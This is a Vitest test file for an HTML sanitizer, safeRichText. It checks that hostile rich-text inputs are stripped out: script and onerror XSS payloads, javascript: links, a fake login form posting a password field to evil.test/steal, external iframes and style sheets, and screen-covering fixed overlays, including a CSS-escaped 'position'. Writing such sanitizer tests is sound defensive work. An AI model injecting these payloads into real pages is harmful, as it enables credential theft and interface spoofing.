// @vitest-environment jsdom
// The sanitizer needs a real DOM parser; happy-dom's lets scripts and handlers through.
import { describe, expect, it } from 'vitest';
import { safeRichText } from './safeRichText';

describe('safeRichText', () => {
  // In the image row the style stands before src because richText inserts it right after the tag
  // name, and its spacing differs from the inserted text because the DOM writes the CSS out again.
  it.each([
    ['a script element', '<p>协议</p><script>alert(1)</script>', '<p>协议</p>'],
    ['an event handler', '<img src="a.png" onerror="alert(1)">', '<img style="max-width: 100%; height: auto; display: inline-block;" src="a.png">'],
    ['a javascript: link', '<a href="javascript:alert(1)">看</a>', '<a>看</a>'],
  ])('removes %s', (_, html, safe) => {
    expect(safeRichText(html)).toBe(safe);
  });

  // A section that comes out as div shows that the rewriting of richText is applied and not only
  // the filtering.
  it('keeps the layout fixes of richText', () => {
    expect(safeRichText('<section><b>一</b></section>')).toBe('<div><b>一</b></div>');
  });

  // Some elements vanish with their content, such as style and iframe, while form controls lose
  // their tags but keep their text, as in 留言一. Of an inline style only the position is dropped;
  // inset and z-index remain. In the escaped row, the CSS escape \69 stands for the letter i, so
  // the property is still read as position.
  it.each([
    ['a style sheet', '<style>body { display: none }</style><p>正文</p>', '<p>正文</p>'],
    ['a style sheet in SVG', '<svg><style>* { color: red }</style></svg><p>正文</p>', '<p>正文</p>'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.test/x.css"><p>正文</p>', '<p>正文</p>'],
    [
      'a form posting elsewhere with a password field',
      '<form action="https://evil.test/steal" method="post"><p>请重新登录</p><input type="password" name="pwd"><button>登录</button></form>',
      '<p>请重新登录</p>登录',
    ],
    ['a text area and a choice', '<textarea>留言</textarea><select><option>一</option></select>', '留言一'],
    ['a fixed overlay', '<div style="position: fixed; inset: 0; z-index: 9999; background: #fff">中奖了</div>', '<div style="inset: 0px; z-index: 9999; background: rgb(255, 255, 255);">中奖了</div>'],
    ['an absolutely placed element', '<p style="POSITION:ABSOLUTE;top:0">盖住</p>', '<p style="top: 0px;">盖住</p>'],
    ['positioning as the only style', '<span style="position:sticky">粘住</span>', '<span>粘住</span>'],
    ['positioning in an escaped spelling', '<div style="pos\\69tion: fixed">盖住</div>', '<div>盖住</div>'],
    ['a class of the app\'s own styles', '<div class="van-overlay" id="app">遮罩</div>', '<div>遮罩</div>'],
    ['a frame', '<iframe src="https://evil.test"></iframe><p>正文</p>', '<p>正文</p>'],
    ['a video', '<video src="v.mp4" autoplay></video><p>正文</p>', '<p>正文</p>'],
  ])('removes %s', (_, html, safe) => {
    expect(safeRichText(html)).toBe(safe);
  });

  // The inputs are already spelled the way the DOM writes them, with a space after each colon, a
  // closing semicolon and an explicit tbody, because the result is compared with the input itself.
  // A relative position is kept, unlike fixed, absolute and sticky.
  it.each([
    ['text formatting', '<h3>第一条</h3><p style="color: red; text-align: center;"><b>加粗</b><em>强调</em><u>下划线</u></p>'],
    ['a relative position', '<span style="position: relative; top: 2px;">上标</span>'],
    ['lists and tables', '<ol><li>一</li></ol><table><tbody><tr><td colspan="2">格</td></tr></tbody></table>'],
    ['a link', '<a href="https://example.com/rules">规则</a>'],
  ])('keeps %s', (_, html) => {
    expect(safeRichText(html)).toBe(html);
  });
});
